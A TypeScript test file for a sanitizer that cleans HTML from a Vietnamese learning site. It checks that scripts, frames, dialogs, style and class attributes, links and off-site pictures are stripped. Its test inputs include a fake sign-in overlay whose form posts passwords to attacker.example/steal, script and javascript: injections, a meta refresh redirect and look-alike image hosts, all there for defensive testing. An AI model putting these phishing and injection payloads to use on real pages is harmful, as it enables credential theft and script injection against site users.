/*
 * Pins down what site markup turns into: what passes unchanged, what loses only its attributes,
 * and what vanishes together with its text. Cases go through `clean`, which fixes the allowed
 * picture host, and mostly compare the exact serialized markup. Pictures have their own table
 * because they are judged by address, in a pass after the general one over tags and attributes.
 */
import { describe, expect, it } from 'vitest';
import { sanitizeSiteHtml } from './site_html';

/**
 * A bare host name without scheme or port, the form `siteHtmlOptions` also produces.
 */
const options = { imageHosts: ['hoc.example.vn'] };
const clean = (html: string) => sanitizeSiteHtml(html, options);

describe('sanitizeSiteHtml', () => {
  it('keeps text, its formatting, tables and the site’s pictures', () => {
    const html =
      '<p>Ghi <b>Nợ</b> <em>TK 111</em></p><ul><li>a</li></ul>' +
      '<table><tbody><tr><td colspan="2">1.250.000</td></tr></tbody></table>' +
      '<img src="https://hoc.example.vn/pluginfile.php/1/a.png" alt="Phiếu thu">';
    // Equality holds only because the input is already written as `innerHTML` serializes it:
    // double quotes and an explicit `tbody`, which the parser would otherwise insert.
    expect(clean(html)).toBe(html);
  });

  it('turns a question posing as the app’s sign-in into its bare text', () => {
    const phishing =
      '<style>.talmora-app-bar{background:red}</style>' +
      '<div style="position:fixed;inset:0;z-index:9999;background:#fff" class="talmora-app-bar" id="root">' +
      '<h2>Phiên đăng nhập đã hết hạn</h2>' +
      '<form action="https://attacker.example/steal" method="post">' +
      '<input name="user"><input type="password" name="password"><button>Đăng nhập</button></form></div>';
    // `form` is among the forbidden contents, so its fields and the button's label go with it. The
    // `div` and heading are allowed and stay, without style, class or id.
    expect(clean(phishing)).toBe('<div><h2>Phiên đăng nhập đã hết hạn</h2></div>');
  });

  // The `x` in each row shows that text around the dropped markup survives. Text inside a dialog
  // or object goes with it, while a `div` that only loses its `popover` attribute keeps its text.
  it.each([
    ['a script', '<p>x</p><script>alert(1)</script>', '<p>x</p>'],
    ['an event handler', '<p onclick="alert(1)">x</p>', '<p>x</p>'],
    ['a frame', '<iframe src="https://hoc.example.vn/"></iframe>x', 'x'],
    ['an embed and an object', '<embed src="a.swf"><object data="a.pdf">o</object>x', 'x'],
    ['a dialog', '<dialog open>Mời đăng nhập</dialog>x', 'x'],
    ['media that would play by itself', '<video autoplay src="https://hoc.example.vn/v.mp4"></video>x', 'x'],
    ['an audio element', '<audio autoplay><source src="https://hoc.example.vn/a.mp3"></audio>x', 'x'],
    ['an svg drawing', '<svg><image href="https://attacker.example/p.png"></image></svg>x', 'x'],
    [
      'a base, a link and a refresh',
      '<base href="https://a.example/"><link rel="stylesheet" href="x.css"><meta http-equiv="refresh" content="0;url=https://a.example">x',
      'x',
    ],
    [
      'the site’s class, id, name and data attributes',
      '<p class="talmora-snack-bar" id="root" name="x" data-current="">x</p>',
      '<p>x</p>',
    ],
    [
      'focus and key grabs',
      '<p tabindex="1" accesskey="s" contenteditable="true" autofocus="">x</p>',
      '<p>x</p>',
    ],
    ['a popover', '<div popover="manual">x</div>', '<div>x</div>'],
  ])('drops %s', (_name, html, expected) => {
    expect(clean(html)).toBe(expected);
  });

  it('leaves links as text that goes nowhere', () => {
    expect(
      clean(
        '<a href="https://hoc.example.vn/x" target="_blank" ping="https://a.example">Xem</a> <a href="javascript:alert(1)">y</a>',
      ),
    ).toBe('<a>Xem</a> <a>y</a>');
  });

  // A relative source is resolved against the page's base address first, so
  // "/pluginfile.php/1/a.png" passes by origin, not through `imageHosts`.
  it.each([
    ['the site', 'https://hoc.example.vn/a.png', true],
    ['a subdomain of the site', 'https://media.hoc.example.vn/a.png', true],
    ['the app’s own origin', '/pluginfile.php/1/a.png', true],
    ['an inline picture', 'data:image/png;base64,iVBORw0KGgo=', true],
    ['another host', 'https://tracker.example/pixel.gif', false],
    ['a look-alike of the site', 'https://hoc.example.vn.attacker.example/a.png', false],
    ['a host ending like the site', 'https://evilhoc.example.vn/a.png', false],
    ['an inline document', 'data:text/html,<script>1</script>', false],
  ])('keeps a picture from %s: %s', (_name, source, kept) => {
    // Each picture also carries a `srcset` on another host: a browser could load that instead of
    // the checked `src`, so it has to go even where the picture stays.
    const out = clean(`<p><img src="${source}" srcset="https://tracker.example/2x.png 2x">x</p>`);
    expect(out.includes('<img')).toBe(kept);
    expect(out).not.toContain('srcset');
  });
});
